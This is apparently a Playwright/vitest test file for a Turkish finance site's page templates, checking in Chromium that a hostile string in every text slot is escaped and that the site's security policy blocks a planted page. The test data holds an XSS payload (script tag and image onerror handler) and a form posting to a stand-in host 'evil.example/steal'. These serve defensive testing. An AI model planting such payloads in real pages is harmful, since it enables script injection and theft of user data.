/*
 * Renders one page whose text slots all hold the same hostile string and opens it in chromium, to
 * see what the browser really makes of it. The tests go through open(), which serves the document
 * from a made-up origin by intercepting requests and collects policy violations. Without a policy,
 * the first test shows that escaping alone holds; the others apply the site's policy to a planted
 * page and to the site's own.
 */
import type { Browser, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { breadcrumb, breadcrumbLd, downloadCta, faq, html, layout, type JsonLd } from "../src/web/html.ts";
import { CONTENT_SECURITY_POLICY } from "../src/web/respond.ts";
import { launchChromium } from "../tools/chromium.ts";

/** Tries every way out of text and attribute contexts, and flags any script that runs. */
const HOSTILE = `Dolar "kuru" & 'altın' </title></script><script>window.pwned=1</script><img src=x onerror="window.pwned=2"><!--`;
const ORIGIN = "http://zeltaro.test";

let browser: Browser;
beforeAll(async () => {
  browser = await launchChromium();
});
afterAll(() => browser?.close());

/** Opens `doc` from our own origin; every other address answers 404. */
async function open(doc: string, csp?: string): Promise<{ page: Page; violations: string[] }> {
  const page = await browser.newPage();
  const violations: string[] = [];
  // The reporting function and the listener must be in place before goto(): violations can occur
  // while the document is still being parsed.
  await page.exposeFunction("reportViolation", (v: string) => violations.push(v));
  await page.addInitScript(() => {
    document.addEventListener("securitypolicyviolation", (e) =>
      (window as unknown as { reportViolation(v: string): void }).reportViolation(e.violatedDirective),
    );
  });
  // Answering every request here means the origin needs no server, and a stray address such as the
  // hostile image's `x` gets a 404.
  await page.route("**/*", (route) =>
    new URL(route.request().url()).pathname === "/"
      ? route.fulfill({
          status: 200,
          contentType: "text/html; charset=utf-8",
          headers: csp ? { "Content-Security-Policy": csp } : {},
          body: doc,
        })
      : route.fulfill({ status: 404, body: "" }),
  );
  await page.goto(`${ORIGIN}/`);
  return { page, violations };
}

/**
 * Kept as a value so that the test can compare it with what the browser parses back out of the
 * page.
 */
const jsonLd: JsonLd[] = [
  breadcrumbLd([{ label: HOSTILE, href: "/doviz" }, { label: HOSTILE }]),
  faq([{ q: HOSTILE, a: HOSTILE }]).ld,
];
const live = [{ category: "stock" as const, symbol: HOSTILE }];
const doc = layout(
  { title: HOSTILE, description: HOSTILE, path: "/hisse/x", jsonLd, live },
  html`${breadcrumb([{ label: HOSTILE, href: "/doviz" }, { label: HOSTILE }])}
    <h1>${HOSTILE}</h1>
    ${faq([{ q: HOSTILE, a: HOSTILE }]).html} ${downloadCta(HOSTILE)}`,
).toString();

describe("page frame in a real browser", () => {
  it("shows hostile text in every slot as text and runs none of it", async () => {
    // no policy here: an escaping fault would run the injected script
    const { page } = await open(doc);
    const seen = await page.evaluate(() => {
      const meta = (sel: string) => document.querySelector(sel)?.getAttribute("content");
      return {
        pwned: (window as unknown as { pwned?: number }).pwned,
        title: document.title,
        description: meta('meta[name="description"]'),
        ogTitle: meta('meta[property="og:title"]'),
        ogDescription: meta('meta[property="og:description"]'),
        crumbs: [
          ...document.querySelectorAll(
            'nav[aria-label="Konum"] a, nav[aria-label="Konum"] span[aria-current]',
          ),
        ].map((e) => e.textContent),
        h1: document.querySelector("h1")?.textContent,
        summary: document.querySelector(".faq summary")?.textContent,
        answer: document.querySelector(".faq details p")?.textContent,
        cta: document.querySelector(".cta strong")?.textContent,
        ld: document.querySelector('script[type="application/ld+json"]')?.textContent,
        liveRefs: document.getElementById("live-refs")?.textContent,
        scripts: document.querySelectorAll("script").length,
        images: document.querySelectorAll("img").length,
      };
    });
    // The hostile string would set this to 1 through its script or 2 through its image handler;
    // undefined means neither ran.
    expect(seen.pwned).toBeUndefined();
    // The frame's own script elements number three, and one parsed out of the hostile string would
    // raise the count. Adding a script to the layout changes this number too.
    expect(seen.scripts).toBe(3);
    expect(seen.images).toBe(0);
    expect(seen.title).toBe(`${HOSTILE} | Zeltaro`);
    expect([seen.description, seen.ogTitle, seen.ogDescription]).toEqual([HOSTILE, HOSTILE, HOSTILE]);
    expect(seen.crumbs).toEqual([HOSTILE, HOSTILE]);
    expect([seen.h1, seen.summary, seen.answer]).toEqual([HOSTILE, HOSTILE, HOSTILE]);
    expect(seen.cta).toBe(`${HOSTILE} masaüstünüzde, her zaman üstte.`);
    // The text must still be valid JSON that gives back the exact string, so escaping that altered
    // the content would fail here.
    expect(JSON.parse(seen.ld!)).toEqual(jsonLd);
    expect(JSON.parse(seen.liveRefs!)).toEqual(live);
    await page.close();
  });

  it("refuses a planted base address and a form posting elsewhere", async () => {
    const planted =
      '<!doctype html><html><head><base href="https://evil.example/"></head><body>' +
      '<form id="f" method="post" action="https://evil.example/steal"><input name="a" value="1"></form></body></html>';
    const { page, violations } = await open(planted, CONTENT_SECURITY_POLICY);
    await page.evaluate(() => (document.getElementById("f") as HTMLFormElement).submit());
    // Violations reach the list asynchronously, hence the poll; sorting makes their order of
    // arrival irrelevant.
    await expect.poll(() => [...violations].sort()).toEqual(["base-uri", "form-action"]);
    await page.close();
  });

  it("needs nothing the site's security policy forbids", async () => {
    const { page, violations } = await open(doc, CONTENT_SECURITY_POLICY);
    await page.waitForLoadState("load");
    expect(violations).toEqual([]);
    await page.close();
  });
});
